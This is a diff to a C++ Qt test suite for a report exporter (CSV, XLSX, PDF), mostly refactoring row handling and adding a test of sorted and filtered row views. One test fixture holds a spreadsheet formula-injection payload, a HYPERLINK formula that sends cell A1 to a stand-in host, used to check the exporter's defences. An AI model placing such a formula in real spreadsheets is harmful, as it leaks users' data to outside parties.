@@ -16,8 +16,10 @@
 #include <QTest>
 #include <QWidget>
 
+#include <algorithm>
 #include <cmath>
 #include <limits>
+#include <memory>
 
 using app::ColType;
 using app::ExportKind;
@@ -43,7 +45,7 @@ ReportExportJob salesJob()
         ReportColumn { QStringLiteral("share"), QStringLiteral("Share"), ColType::pct },
         ReportColumn { QStringLiteral("day"), QStringLiteral("Day"), ColType::date },
     };
-    job.rows = {
+    job.rows = app::Rows {
         Json {
             { "group", "Food, \"hot\"" }, { "net", 1234.56 }, { "share", 12.54 }, { "day", "2024-01-05" } },
         Json { { "group", "Drinks" }, { "net", "100" }, { "share", nullptr }, { "day", "2024-01-06" } },
@@ -144,7 +146,7 @@ private slots:
             ReportColumn { QStringLiteral("v"), QStringLiteral("Text"), ColType::text },
             ReportColumn { QStringLiteral("v"), QStringLiteral("Day"), ColType::date },
         };
-        job.rows = { Json { { "v", value.toStdString() } } };
+        job.rows = app::Rows { Json { { "v", value.toStdString() } } };
         QCOMPARE(csvLines(ReportExport::csvBytes(job)).value(2), asText + QLatin1Char(',') + asDay);
     }
 
@@ -166,8 +168,10 @@ private slots:
             ReportColumn { QStringLiteral("v"), QStringLiteral("Int"), ColType::int_ },
             ReportColumn { QStringLiteral("v"), QStringLiteral("Hour"), ColType::hour },
         };
+        app::Rows rows;
         for (double v : values)
-            job.rows.push_back(Json { { "v", v } });
+            rows.push_back(Json { { "v", v } });
+        job.rows = std::move(rows);
         const auto old = [](double v, int decimals) {
             return QString::number(QString::number(v, 'f', decimals).toDouble(), 'g', 15);
         };
@@ -198,7 +202,7 @@ private slots:
     void summedColumnWithoutValues()
     {
         ReportExportJob job = salesJob();
-        job.rows = { Json { { "group", "A" } }, Json { { "group", "B" }, { "net", nullptr } } };
+        job.rows = app::Rows { Json { { "group", "A" } }, Json { { "group", "B" }, { "net", nullptr } } };
         job.notes.clear();
         QCOMPARE(ReportExport::totalRow(job).value(), (QStringList { "Total", "\u2014", "", "" }));
         const auto cells = app::readXlsxFirstSheet(ReportExport::xlsxBytes(job));
@@ -223,10 +227,12 @@ private slots:
             ReportColumn { QStringLiteral("exact"), QStringLiteral("Exact"), ColType::money2 });
         job.columns.push_back(ReportColumn { QStringLiteral("qty"), QStringLiteral("Qty"), ColType::int_ });
         job.columns.push_back(ReportColumn { QStringLiteral("hour"), QStringLiteral("Hour"), ColType::hour });
-        job.rows[0]["exact"] = 1234.567;
-        job.rows[0]["qty"] = "2.5";
-        job.rows[0]["hour"] = 13.9;
-        job.rows[1]["day"] = "2024-01-06T21:00:00Z";
+        app::Rows rows = job.rows.toRows();
+        rows[0]["exact"] = 1234.567;
+        rows[0]["qty"] = "2.5";
+        rows[0]["hour"] = 13.9;
+        rows[1]["day"] = "2024-01-06T21:00:00Z";
+        job.rows = std::move(rows);
         job.branchLabel = QStringLiteral("Zamalek");
         QString error;
         const auto cells = app::readXlsxFirstSheet(ReportExport::xlsxBytes(job), &error);
@@ -257,7 +263,7 @@ private slots:
     void emptyPdf()
     {
         ReportExportJob job = salesJob();
-        job.rows.clear();
+        job.rows = {};
         job.columns[1].total = TotalMode::none;
         job.notes.clear();
         QString text = testsupport::pdfText(ReportExport::pdfBytes(job));
@@ -310,10 +316,12 @@ private slots:
         ReportExportJob job = salesJob();
         job.arabic = true;
         job.columns.push_back(ReportColumn { QStringLiteral("hour"), QStringLiteral("Hour"), ColType::hour });
-        job.rows[0]["net"] = 88210;
-        job.rows[0]["group"] = "=HYPERLINK(\"https://x.example/?d=\"&A1,\"click\")";
-        job.rows[0]["hour"] = 21;
-        job.rows[1]["hour"] = 9;
+        app::Rows rows = job.rows.toRows();
+        rows[0]["net"] = 88210;
+        rows[0]["group"] = "=HYPERLINK(\"https://x.example/?d=\"&A1,\"click\")";
+        rows[0]["hour"] = 21;
+        rows[1]["hour"] = 9;
+        job.rows = std::move(rows);
         const QString shown = ReportExport::cellRows(job).value(0).value(1);
         QVERIFY2(shown.contains(QChar(0x2066)), qPrintable(shown)); // the screen keeps its isolates
         const QByteArray bytes = ReportExport::csvBytes(job);
@@ -367,6 +375,85 @@ private slots:
         platform::documents::setPrintHandler(old);
         QVERIFY(printed.startsWith("%PDF"));
         QCOMPARE(name, QStringLiteral("Sales_by_Item_Group_20240101_20240131.pdf"));
+    }
+
+    // A view on shared rows (sorted, perhaps only the rows a search kept) writes what the
+    // same rows copied out write, in every kind of file: the rows in the order shown and
+    // the totals of the rows shown, even after every row's totals were read through another
+    // view of the same rows. The workbook compares cell by cell and the PDF by its text and
+    // rows, as both stamp the time they were made.
+    void aViewWritesWhatItsCopyWrites_data()
+    {
+        QTest::addColumn<ExportKind>("kind");
+        QTest::addColumn<QString>("sortKey");
+        QTest::addColumn<bool>("ascending");
+        QTest::addColumn<bool>("searched");
+        const std::pair<ExportKind, const char*> kinds[] { { ExportKind::csv, "csv" },
+            { ExportKind::xlsx, "xlsx" }, { ExportKind::pdf, "pdf" } };
+        for (const auto& [kind, name] : kinds) {
+            QTest::addRow("%s, by group", name) << kind << "group" << true << false;
+            QTest::addRow("%s, by net falling", name) << kind << "net" << false << false;
+            QTest::addRow("%s, searched, by net", name) << kind << "net" << true << true;
+        }
+    }
+    void aViewWritesWhatItsCopyWrites()
+    {
+        QFETCH(ExportKind, kind);
+        QFETCH(QString, sortKey);
+        QFETCH(bool, ascending);
+        QFETCH(bool, searched);
+        const auto rows = std::make_shared<const app::Rows>(app::Rows {
+            Json { { "group", "Tea" }, { "net", 120.5 }, { "share", 10 }, { "day", "2024-01-03" } },
+            Json { { "group", "bread" }, { "net", 300 }, { "share", 25.5 }, { "day", "2024-01-01" } },
+            Json { { "group", "Coffee" }, { "net", "80" }, { "share", nullptr }, { "day", "2024-01-02" } },
+            Json { { "group", "apple" }, { "share", 5 }, { "day", "2024-01-04" } },
+            Json { { "group", "Bread" }, { "net", 300 }, { "share", 2 }, { "day", "bad" } },
+        });
+        ReportExportJob viewJob = salesJob();
+        viewJob.rows = app::RowView(rows);
+        QCOMPARE(ReportExport::totalRow(viewJob)->value(1), app::formatCell(800.5, ColType::money));
+        app::RowView shown(rows);
+        if (searched)
+            shown = shown.selected({ 0, 2, 3 });
+        const auto column = std::find_if(viewJob.columns.begin(), viewJob.columns.end(),
+            [&](const ReportColumn& c) { return c.key == sortKey; });
+        viewJob.rows = app::sortRows(shown, &*column, ascending);
+        ReportExportJob copyJob = viewJob;
+        copyJob.rows = viewJob.rows.toRows();
+        switch (kind) {
+        case ExportKind::csv:
+            QCOMPARE(ReportExport::csvBytes(viewJob), ReportExport::csvBytes(copyJob));
+            break;
+        case ExportKind::xlsx: {
+            const auto ours = app::readXlsxFirstSheet(ReportExport::xlsxBytes(viewJob));
+            const auto copied = app::readXlsxFirstSheet(ReportExport::xlsxBytes(copyJob));
+            QCOMPARE(ours.size(), copied.size());
+            for (qsizetype r = 0; r < ours.size(); ++r) {
+                QCOMPARE(ours[r].size(), copied[r].size());
+                for (qsizetype c = 0; c < ours[r].size(); ++c) {
+                    QCOMPARE(ours[r][c].kind, copied[r][c].kind);
+                    QCOMPARE(ours[r][c].text, copied[r][c].text);
+                    QCOMPARE(ours[r][c].number, copied[r][c].number);
+                }
+            }
+            break;
+        }
+        case ExportKind::pdf: {
+            QCOMPARE(ReportExport::cellRows(viewJob), ReportExport::cellRows(copyJob));
+            QCOMPARE(ReportExport::totalRow(viewJob), ReportExport::totalRow(copyJob));
+            static const QRegularExpression made(QStringLiteral("Generated [^\\n]*"));
+            QCOMPARE(testsupport::pdfText(ReportExport::pdfBytes(viewJob)).remove(made),
+                testsupport::pdfText(ReportExport::pdfBytes(copyJob)).remove(made));
+            break;
+        }
+        }
+        // The rows shown, in their order, and their own total.
+        const QList<QStringList> written = ReportExport::cellRows(viewJob);
+        QCOMPARE(written.size(), searched ? 3 : 5);
+        const char* first = searched ? (ascending ? "Coffee" : "Tea") : (ascending ? "apple" : "bread");
+        QCOMPARE(written.front().front(), QString::fromLatin1(first));
+        QCOMPARE(ReportExport::totalRow(viewJob)->value(1),
+            app::formatCell(searched ? 200.5 : 800.5, ColType::money));
     }
 
     void runPropagatesABadPeriod()
